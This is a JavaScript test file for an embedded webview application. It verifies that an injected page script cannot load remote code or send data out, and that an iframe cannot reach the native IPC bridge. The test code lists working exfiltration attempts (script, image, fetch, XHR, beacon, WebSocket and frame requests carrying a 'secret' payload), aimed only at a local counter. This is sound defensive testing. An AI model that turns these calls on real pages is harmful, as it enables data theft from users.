// A script that found its way into the page: what it can reach beyond the embedded interface.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:net';
import { startProgram, waitFor } from './lib/program.mjs';
import { makeTestCa, startHttpsServer } from './lib/tls.mjs';

// Counts every TCP connection, whatever protocol the client speaks, and closes it at once: a
// request a page sends over HTTP or HTTPS, or a socket it opens, all show up here.
function startConnectionCounter() {
  return new Promise((resolve) => {
    const counter = { connections: 0 };
    const server = createServer((socket) => {
      counter.connections++;
      socket.destroy();
    });
    server.listen(0, '127.0.0.1', () => {
      counter.port = server.address().port;
      counter.close = () => new Promise((r) => server.close(r));
      resolve(counter);
    });
  });
}

// Runs in the page: every way a script has of loading code or sending data, each to `base`.
// Resolves to what each attempt saw once it was decided (or after 3 s).
const ATTEMPTS = `
const [bases] = arguments;
const done = arguments[arguments.length - 1];
const settle = (p) => Promise.race([p, new Promise((r) => setTimeout(() => r('undecided'), 3000))]);
const element = (tag, props) => new Promise((r) => {
  const e = Object.assign(document.createElement(tag), props);
  e.onload = () => r('loaded');
  e.onerror = () => r('error');
  document.head.append(e);
});
// What the page's policy refused, by address; a refusal resolves once its address was refused.
const refused = new Map();
document.addEventListener('securitypolicyviolation', (e) => {
  refused.get(e.blockedURI)?.('refused');
  refused.set(e.blockedURI, null);
});
const refusal = (url) => new Promise((r) => (refused.has(url) ? r('refused') : refused.set(url, r)));
const tries = [];
for (const base of bases) {
  const ws = base.replace(/^http/, 'ws');
  tries.push(
    ['script', () => element('script', { src: base + '/code.js' })],
    ['stylesheet', () => element('link', { rel: 'stylesheet', href: base + '/style.css' })],
    ['image', () => element('img', { src: base + '/pixel.png?secret' })],
    ['fetch', () => fetch(base + '/fetch', { method: 'POST', mode: 'no-cors', body: 'secret' })
      .then(() => 'sent', () => 'error')],
    ['xhr', () => new Promise((r) => {
      const x = new XMLHttpRequest();
      x.onload = () => r('sent');
      x.onerror = () => r('error');
      try { x.open('POST', base + '/xhr'); x.send('secret'); } catch { r('error'); }
    })],
    // A beacon is queued before it is sent: decided once the policy refused it.
    ['beacon', async () => {
      try {
        if (!navigator.sendBeacon(base + '/beacon', 'secret')) return 'false';
      } catch {
        return 'error';
      }
      return refusal(base + '/beacon');
    }],
    ['websocket', () => new Promise((r) => {
      try {
        const s = new WebSocket(ws + '/socket');
        s.onopen = () => r('open');
        s.onerror = () => r('error');
      } catch { r('error'); }
    })],
    ['frame', () => element('iframe', { src: base + '/frame' })],
  );
}
Promise.all(tries.map(async ([what, run]) => [what, await settle(run())])).then(done);
`;

describe('a script in the page', () => {
  let program;
  let counter;
  let server;
  const ca = makeTestCa();
  const requested = [];

  before(async () => {
    counter = await startConnectionCounter();
    server = await startHttpsServer(ca, (req, res) => {
      requested.push(req.url);
      res.writeHead(200, { 'content-type': 'text/plain' });
      res.end('ok');
    });
    program = await startProgram({
      env: { SSL_CERT_FILE: ca.caFile, VORNHUB_FETCH_PATTERNS: `${server.origin}/*` },
    });
    await waitFor(
      async () => (await program.driver.executeScript("return !!document.querySelector('nav')")) === true,
      { what: 'the interface to be drawn' },
    );
  });

  after(async () => {
    try {
      await program?.stop();
    } finally {
      await counter?.close();
      await server?.close();
    }
  });

  test('loads no code and sends no data outside the embedded origin', async () => {
    const bases = [`http://127.0.0.1:${counter.port}`, `https://127.0.0.1:${counter.port}`];
    const outcomes = await program.driver.executeAsyncScript(ATTEMPTS, bases);
    // Every attempt was decided in the page, the beacons by the policy's refusal.
    assert.deepEqual(outcomes.filter(([what]) => what === 'beacon'), [['beacon', 'refused'], ['beacon', 'refused']]);
    assert.equal(counter.connections, 0, `connections reached the server: ${JSON.stringify(outcomes)}`);
  });

  test('the interface itself still loads and styles under the policy', async () => {
    const state = await program.driver.executeScript(`
      const layer = document.querySelector('.bg-layer');
      return {
        sheets: document.styleSheets.length,
        font: getComputedStyle(document.body).fontFamily,
        background: layer ? getComputedStyle(layer).backgroundImage : null,
      };`);
    assert.ok(state.sheets >= 1, JSON.stringify(state));
    assert.notEqual(state.font, '', JSON.stringify(state));
    // Set through Vue's style binding, which goes through the CSSOM.
    assert.match(state.background, /^url\("?vorn:\/\/localhost\/.+\)$/, JSON.stringify(state));
  });

  test('only the top frame reaches the bridge', async () => {
    const url = (path) => `${server.origin}${path}`;
    const seen = await program.driver.executeAsyncScript(
      `const [urls] = arguments;
       const done = arguments[arguments.length - 1];
       const frame = document.createElement('iframe');
       document.body.append(frame);
       const w = frame.contentWindow;
       const handlerOf = (win) => win.webkit && win.webkit.messageHandlers && win.webkit.messageHandlers.vorn;
       const request = (path) => JSON.stringify({ id: 1, cmd: 'plugin:http|fetch', args: { url: urls[path] } });
       const posted = [];
       for (const [who, win] of [['top', window], ['frame', w]]) {
         const handler = handlerOf(win);
         if (handler) posted.push(handler.postMessage(request(who + '-handler')).catch(() => null));
       }
       frame.contentDocument.dispatchEvent(
         new w.CustomEvent('vorn-ipc-request', { detail: request('frame-event') }));
       Promise.all(posted).then(() => window.__VORN_IPC__.invoke('plugin:http|fetch', { url: urls.top }))
         .then(() => done({ top: typeof handlerOf(window), frame: typeof handlerOf(w) }),
               (e) => done({ error: String(e) }));`,
      {
        'top-handler': url('/top-handler'),
        'frame-handler': url('/frame-handler'),
        'frame-event': url('/frame-event'),
        top: url('/top'),
      },
    );
    assert.deepEqual(seen, { top: 'undefined', frame: 'undefined' });
    // The bridge's own call went out after the others were posted, so any of theirs that got
    // through was sent first.
    assert.deepEqual(requested, ['/top']);
  });
});
